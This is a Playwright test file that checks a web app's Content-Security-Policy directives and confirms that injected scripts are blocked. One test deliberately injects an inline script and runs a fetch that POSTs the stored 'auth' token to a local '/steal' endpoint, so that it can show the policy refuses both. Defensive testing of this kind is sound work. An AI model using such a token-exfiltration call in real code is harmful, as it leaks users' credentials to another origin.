// The exported app's Content-Security-Policy: what it allows, sent as a header and written into the
// page alike, and that it stops an injected script. (Every journey fails on any breach of it, through
// the shared fixture; this one breaches it on purpose and takes the reports it expects.)
import { expect, test } from './fixtures';
import { runSettings } from './global_setup';
import { expectMainScreen, mainTab, signIn, tap, webUrlFor } from './support';

test('the app sends its policy as a header and in the page, and a signed-in session stays within it', async ({
  page,
  backend,
}) => {
  const answer = await page.goto('/');
  const header = answer?.headers()['content-security-policy'] ?? '';
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(meta).toBe(header);
  const directives = new Map(
    header.split(/;\s*/).map((d) => [d.split(' ')[0], d.split(' ').slice(1).join(' ')] as const),
  );
  const manifestOrigin = new URL(webUrlFor(runSettings().webPort)).origin;
  expect(Object.fromEntries(directives)).toEqual({
    'default-src': "'self'",
    'script-src': "'self'",
    'style-src': "'self' 'unsafe-inline'",
    'connect-src': `'self' ${new URL(backend.apiUrl).origin} ${manifestOrigin}`,
    'img-src': "'self' data: blob:",
    'font-src': "'self'",
    'object-src': "'none'",
    'base-uri': "'none'",
    'form-action': "'none'",
  });
  // Every screen of a session draws inside it (the fixture fails the journey on any report).
  await signIn(page, backend);
  await tap(mainTab(page, 'Rankings'), 'the Rankings tab');
  await tap(mainTab(page, 'About'), 'the About tab');
  await tap(mainTab(page, 'Accounts'), 'the Accounts tab');
  await expectMainScreen(page);
});

test('an injected inline script and a request to another origin are refused', async ({
  page,
  backend,
  policyViolations,
}) => {
  policyViolations.expected = new Set(['script-src-elem', 'connect-src']);
  await page.goto('/');
  await signIn(page, backend);
  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { injected?: boolean };
    const script = document.createElement('script');
    script.textContent = 'window.injected = true';
    document.head.append(script);
    let sent = true;
    try {
      await fetch('http://127.0.0.1:9/steal', { method: 'POST', body: localStorage.getItem('auth') ?? '' });
    } catch {
      sent = false;
    }
    return { injected: w.injected === true, sent };
  });
  expect(outcome).toEqual({ injected: false, sent: false });
  // The page reports what it refused.
  await expect
    .poll(() => [...new Set(policyViolations.seen.map((v) => v.split(' ')[0]))].sort())
    .toEqual(['connect-src', 'script-src-elem']);
});
